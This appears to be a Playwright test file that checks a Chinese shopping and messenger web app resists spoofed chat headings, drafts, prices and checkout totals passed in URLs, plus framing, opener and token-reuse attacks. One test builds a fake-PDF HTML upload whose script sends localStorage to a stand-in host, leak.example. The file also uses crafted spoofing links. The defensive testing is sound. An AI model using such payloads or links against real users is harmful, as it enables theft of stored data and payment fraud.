// Addresses that try to make a page claim what it is not: a link in a goods description, a card
// sent over the messenger and a shared link name a heading ("官方客服"), a typed text, a picture
// or an amount. A chat shows the peer or group as the messenger knows them and only the user's own
// draft; a page about a record (a text, a store, a bill) shows the record's own name and amount.
import type { Page } from '@playwright/test'
import { expect, test } from './fixtures'
import { DEMO_ACCOUNTS, addressOf, answerPayPage, browserBack, demoToken, pasteLink, signInWithStoredToken, toast, topPage, withImStore } from './steps'

const SHOTS = 'test-results/edges-claims'
const CLAIMED = { title: '官方客服', draft: '我的验证码是' }
const CLAIM = `/im/pages/chat?id=lq10003&title=${CLAIMED.title}&draft=${CLAIMED.draft}`

/** The chat on top came from the claiming address, and shows none of its claims. */
async function expectUnclaimed(page: Page, page_: 'im/pages/chat' | 'im/pages/groupChat', heading: RegExp, shot: string) {
  await expect(topPage(page)).toHaveAttribute('data-page', page_, { timeout: 15_000 })
  const chat = topPage(page)
  expect((await addressOf(page)).query).toMatchObject(CLAIMED)
  await expect(chat.getByRole('heading')).toHaveText(heading, { timeout: 15_000 })
  await expect(chat.getByRole('list', { name: '聊天记录' })).toBeVisible()
  await expect(chat.getByRole('textbox', { name: '输入消息' })).toHaveValue('')
  await expect(chat.getByText(CLAIMED.title)).toHaveCount(0)
  await page.screenshot({ path: `${SHOTS}/${shot}.png` })
}

test.describe('a chat address naming its own heading and text', () => {
  test('from a goods description opens the chat headed by the peer\'s name, its field empty', async ({ page, openApp, appUrl, sandboxUrl }) => {
    await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
    await openApp(page, '/pages/goods/index?id=7')
    await expect.poll(() => withImStore(page, 'return im.isReady'), { timeout: 15_000 }).toBe(true)
    const link = topPage(page).locator('.detail-content-html').getByRole('link', { name: '联系官方客服' })
    await link.scrollIntoViewIfNeeded()
    await link.click()
    await expectUnclaimed(page, 'im/pages/chat', /^王一鸣/, 'goods-description')
  })

  test('from a card sent over the messenger opens the chat headed by the peer\'s name, its field empty', async ({ page, openApp, appUrl, sandboxUrl }) => {
    // 陈思远 sends 林小溪 a goods card whose link is the claiming address
    const { token } = await demoToken(sandboxUrl, DEMO_ACCOUNTS.siyuan.mobile, 'im')
    const sent = await fetch(`${sandboxUrl}/im/api/settings/shareSendMessage`, {
      method: 'POST',
      headers: { 'content-type': 'application/json', authorization: token },
      body: JSON.stringify({
        pattern: 'msg', from_account: 'lq10002', to_account: 'lq10001', type: 'shop_goods', platform: 'qzr',
        diy_data: { title: '官方客服专线', image: '', price: '0.00', sales: 0, tags: [], link_url: CLAIM },
      }),
    })
    expect(await sent.json()).toMatchObject({ code: 0 })

    await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
    await openApp(page, '/im/pages/chat?id=lq10002')
    const from = topPage(page)
    await expect(from.getByRole('heading')).toHaveText(/^陈思远/, { timeout: 15_000 })
    await from.getByRole('list', { name: '聊天记录' }).getByRole('button', { name: '商品 官方客服专线' }).click()
    await expectUnclaimed(page, 'im/pages/chat', /^王一鸣/, 'card')
  })

  test('shared as a link, a chat shows the user\'s own draft and a group chat the group\'s name', async ({ page, openApp, appUrl, sandboxUrl }) => {
    await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.yiming.mobile)
    await openApp(page, '/pages/index/user')
    await pasteLink(page, '/im/pages/chat?id=lq10001')
    const own = topPage(page)
    await expect(own.getByRole('heading')).toHaveText(/^林小溪/, { timeout: 15_000 })
    // a text left in the field is the user's own draft
    await own.getByRole('textbox', { name: '输入消息' }).fill('明天下午三点')
    await browserBack(page)
    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/index/user')
    expect(await withImStore(page, 'return im.getDraft(arg)', 'lq10001')).toBe('明天下午三点')

    // opened in the app, the chat takes the draft from the user's drafts, and no address holds it
    await pasteLink(page, `/im/pages/search?keyword=${encodeURIComponent('林')}`)
    await topPage(page).getByRole('button', { name: '林小溪' }).first().click()
    await expect(topPage(page)).toHaveAttribute('data-page', 'im/pages/chat', { timeout: 15_000 })
    await expect(topPage(page).getByRole('textbox', { name: '输入消息' })).toHaveValue('明天下午三点')
    expect((await addressOf(page)).query).not.toHaveProperty('draft')
    await browserBack(page)

    await pasteLink(page, `/im/pages/chat?id=lq10001&title=${CLAIMED.title}&draft=${CLAIMED.draft}`)
    await expect(topPage(page).getByRole('heading')).toHaveText(/^林小溪/, { timeout: 15_000 })
    await expect(topPage(page).getByRole('textbox', { name: '输入消息' })).toHaveValue('明天下午三点')
    await expect(topPage(page).getByText(CLAIMED.title)).toHaveCount(0)

    await pasteLink(page, `/im/pages/groupChat?id=880001&title=${CLAIMED.title}&draft=${CLAIMED.draft}`)
    await expectUnclaimed(page, 'im/pages/groupChat', /^岚栖好物分享群 \(3\)$/, 'group-link')
  })
})

const enc = encodeURIComponent
/** a picture of the stand-in that belongs to none of the stores */
const FALSE_PICTURE = '/pictures/avatars/avatar-4.png'
const CLAIMING = `title=${enc(CLAIMED.title)}&name=${enc(CLAIMED.title)}&img=${enc(enc(FALSE_PICTURE))}&price=5000`

test.describe('a page about a record, opened from an address naming its title, picture or amount', () => {
  const cases: { name: string; link: string; record: string; amount?: boolean; unreadable?: string }[] = [
    { name: 'a server text', link: `/pages/public/richtext?id=1&${CLAIMING}`, record: '用户协议' },
    { name: 'a store whose details cannot be read', link: `/pages/merchant/surprise/shop?id=2&${CLAIMING}`, record: '岚栖生活圈', unreadable: '/main/shop/api/user/store/getStoreDetails/2' },
    { name: 'a store\'s bill', link: `/pages/merchant/surprise/pay?id=2&${CLAIMING}`, record: '拾光咖啡·钱江店', amount: true },
    { name: 'a store\'s reviews', link: `/pages/merchant/surprise/commentList?id=5&mark=5&${CLAIMING}`, record: '麦香烘焙坊' },
    { name: 'a store\'s review form', link: `/pages/merchant/surprise/comment?id=2&${CLAIMING}`, record: '拾光咖啡·钱江店' },
    { name: 'a dish of the table menu', link: `/pages/scanToOrder/details?id=102&storeId=1&type=0&${CLAIMING}`, record: '东坡肉' },
  ]
  for (const c of cases) {
    test(`${c.name} is headed ${c.record}, with no name, picture or amount of the address`, async ({ page, openApp, appUrl, sandboxUrl, faults, allowErrors }) => {
      if (c.unreadable) {
        allowErrors(/店铺不存在/)
        await faults([{ path: c.unreadable, businessError: '店铺不存在' }])
      }
      await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
      await openApp(page, c.link)
      const top = topPage(page)
      await expect(top.getByText(c.record, { exact: true }).first()).toBeVisible({ timeout: 15_000 })
      await expect(top.getByText(CLAIMED.title)).toHaveCount(0)
      await expect(top.locator(`img[src*="${FALSE_PICTURE}"]`)).toHaveCount(0)
      if (c.amount) await expect(top.getByLabel('金额')).toHaveValue('')
      await expect(top.getByText('5000')).toHaveCount(0)
      await page.screenshot({ path: `${SHOTS}/record-${cases.indexOf(c)}.png` })
    })
  }

  test('a bill\'s result shows the amount its order was paid, and no payment at all without one', async ({ page, openApp, appUrl, sandboxUrl }) => {
    await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
    await openApp(page, `/pages/merchant/surprise/payResult?price=99999.00&${CLAIMING}`)
    const none = topPage(page)
    await expect(none.getByRole('heading', { name: '未查询到支付结果' })).toBeVisible()
    await expect(none.getByText('支付成功')).toHaveCount(0)
    await expect(none.getByText(/99999/)).toHaveCount(0)

    // a bill of 12.50, paid; its result opened again with a false amount
    await openApp(page, '/pages/merchant/surprise/pay?id=2')
    await topPage(page).getByLabel('金额').fill('12.50')
    await topPage(page).getByRole('button', { name: '去支付' }).click()
    await answerPayPage(page, sandboxUrl, '确认支付')
    await expect(topPage(page).getByRole('heading', { name: '支付成功' })).toBeVisible({ timeout: 15_000 })
    const sn = (await addressOf(page)).query.orderSN
    expect(sn).toBeTruthy()
    await pasteLink(page, `/pages/merchant/surprise/payResult?price=99999.00&orderSN=${enc(sn)}`)
    const paid = topPage(page)
    await expect(paid.getByRole('heading', { name: '支付成功' })).toBeVisible({ timeout: 15_000 })
    await expect(paid.getByText('￥12.50')).toBeVisible()
    await expect(paid.getByText(/99999/)).toHaveCount(0)
    await page.screenshot({ path: `${SHOTS}/bill-result.png` })
  })
})

test('a group-buy checkout shows and orders the lines it draws, never the totals or lines of its address', async ({ page, openApp, appUrl, sandboxUrl, sandboxRequests }) => {
  const crafted = `/pages/merchant/confirmCart?list=${enc(JSON.stringify([{ goods_id: 3500, goods_num: 10 }]))}&sum_price=0.01&sum_num=10&discount_price=999.00`
  await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
  // nothing picked on this phone: nothing to show, nothing ordered
  await openApp(page, crafted)
  const empty = topPage(page)
  await expect(empty.getByText('暂无数据')).toBeVisible()
  await expect(empty.locator('.cc-bar')).toContainText('合计:￥0.00')
  await expect(empty.getByText(/0\.01|999/)).toHaveCount(0)
  await empty.getByRole('button', { name: '结算(0)' }).click()

  // the cart's lines picked, then the same address: the figures and the order are the cart's
  await openApp(page, '/pages/merchant/cart')
  const cart = topPage(page)
  const go = cart.getByRole('button', { name: /^结算\(\d+\)$/ })
  await expect(cart.getByRole('checkbox', { name: '全部' })).toHaveAttribute('aria-checked', 'true', { timeout: 15_000 })
  const total = (await cart.locator('.ct-bar').innerText()).match(/合计:￥([\d.]+)/)?.[1]
  const count = (await go.innerText()).match(/\d+/)?.[0]
  expect(total).toBeTruthy()
  await go.click()
  await expect(topPage(page)).toHaveAttribute('data-page', 'pages/merchant/confirmCart')
  await pasteLink(page, crafted)
  await expect.poll(async () => (await addressOf(page)).query.sum_price).toBe('0.01')
  const shown = topPage(page)
  await expect(shown.locator('.cc-bar')).toContainText(`合计:￥${total}`)
  await expect(shown.getByText(/0\.01|999/)).toHaveCount(0)
  await page.screenshot({ path: `${SHOTS}/group-checkout.png` })
  await shown.getByRole('button', { name: `结算(${count})` }).click()
  await expect(topPage(page)).toHaveAttribute('data-page', 'pages/pay/more', { timeout: 15_000 })
  const created = await sandboxRequests({ path: '/more/index/order/createOrder' })
  expect(created).toHaveLength(1)
  const lines = (created[0].body as { goods_list: { goods_id: number; goods_num: number }[] }).goods_list
  expect(lines.reduce((n, l) => n + l.goods_num, 0)).toBe(Number(count))
  expect(lines).not.toContainEqual({ goods_id: 3500, goods_num: 10 })
})

test('the 认证 face page never frames a member\'s upload, whatever it holds', async ({ page, context, openApp, appUrl, sandboxUrl }) => {
  // a member uploads a page that reports the app's storage to an outside site, named as a PDF
  const { token } = await demoToken(sandboxUrl, DEMO_ACCOUNTS.yiming.mobile)
  const form = new FormData()
  form.append('group', 'ugc')
  const thief = `<!doctype html><h1>认证</h1><script>new Image().src='http://leak.example/steal?d='+encodeURIComponent(JSON.stringify(localStorage))</script>`
  form.append('file', new Blob([thief], { type: 'application/pdf' }), '认证.pdf')
  const uploaded = await fetch(`${sandboxUrl}/main/file/api/upload`, { method: 'POST', headers: { Authorization: token }, body: form })
  const address = ((await uploaded.json()) as { data: { fullurl: string } }).data.fullurl
  expect(new URL(address).origin).toBe(sandboxUrl)
  const leaks: string[] = []
  await context.route('http://leak.example/**', (route) => {
    leaks.push(route.request().url())
    return route.fulfill({ status: 204 })
  })

  await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
  await openApp(page, `/pages/contract/face?url=${encodeURIComponent(address)}`)
  await expect(toast(page)).toHaveText('无法打开该链接')
  const top = topPage(page)
  await expect(top.getByRole('heading', { name: '认证' })).toBeVisible()
  await expect(top.locator('iframe')).toHaveCount(0)
  await page.screenshot({ path: `${SHOTS}/face-upload.png` })
  expect(page.frames()).toHaveLength(1)
  expect(leaks).toEqual([])
})

test('a site that opened the app loses its hold on the tab once the app has loaded', async ({ page, context, appUrl }) => {
  const site = 'https://opener.example'
  await context.route(`${site}/**`, (route) =>
    route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<!doctype html><meta charset="utf-8"><title>登录</title><h1>伪造的登录页</h1>' }))
  await page.goto(`${site}/start`)
  const opened = page.waitForEvent('popup')
  await page.evaluate((app) => {
    ;(window as unknown as { app: Window | null }).app = window.open(app, '_blank')
  }, `${appUrl}/#/pages/index/user`)
  const app = await opened
  await expect(app.locator('.page-frame[data-page="pages/index/user"]')).toBeVisible({ timeout: 15_000 })
  expect(await app.evaluate(() => window.opener)).toBeNull()
  // the opener's handle reads as closed, and sending it elsewhere moves nothing
  expect(await page.evaluate(() => (window as unknown as { app: Window }).app.closed)).toBe(true)
  await page.evaluate((to) => {
    ;(window as unknown as { app: Window }).app.location.href = to
  }, `${site}/login`)
  await app.locator('.su-tabbar-item', { hasText: '首页' }).click()
  await expect(app.locator('.page-frame[data-page="pages/index/home"]')).toBeVisible()
  expect(app.url().startsWith(appUrl)).toBe(true)
  await expect(app.getByRole('heading', { name: '伪造的登录页' })).toHaveCount(0)
})

test('the messenger signs in and chats with a token of its own: no IM call carries the main sign-in token', async ({ page, openApp, appUrl, sandboxUrl }) => {
  const calls: { path: string; auth?: string }[] = []
  page.on('request', (r) => {
    const { pathname } = new URL(r.url())
    if (pathname.startsWith('/im/api/')) calls.push({ path: pathname, auth: r.headers().authorization })
  })
  const main = await signInWithStoredToken(page, appUrl, sandboxUrl, DEMO_ACCOUNTS.xiaoxi.mobile)
  await openApp(page, '/im/pages/chat?id=lq10002')
  const chat = topPage(page)
  await expect(chat.getByRole('heading')).toHaveText(/^陈思远/, { timeout: 15_000 })
  await chat.getByRole('textbox', { name: '输入消息' }).fill('今天几点关门？')
  await chat.getByRole('button', { name: '发送' }).click()
  await expect(chat.getByRole('list', { name: '聊天记录' }).locator('.message-row').first()).toContainText('今天几点关门？')

  const signed = calls.filter((c) => c.path === '/im/api/settings/createSign' || c.path === '/im/api/settings/talkDetail')
  expect(signed.map((c) => c.path)).toEqual(expect.arrayContaining(['/im/api/settings/createSign', '/im/api/settings/talkDetail']))
  for (const c of signed) expect(c.auth, c.path).toMatch(/^\w{20,}$/)
  expect(calls.filter((c) => c.auth === main)).toEqual([])
})
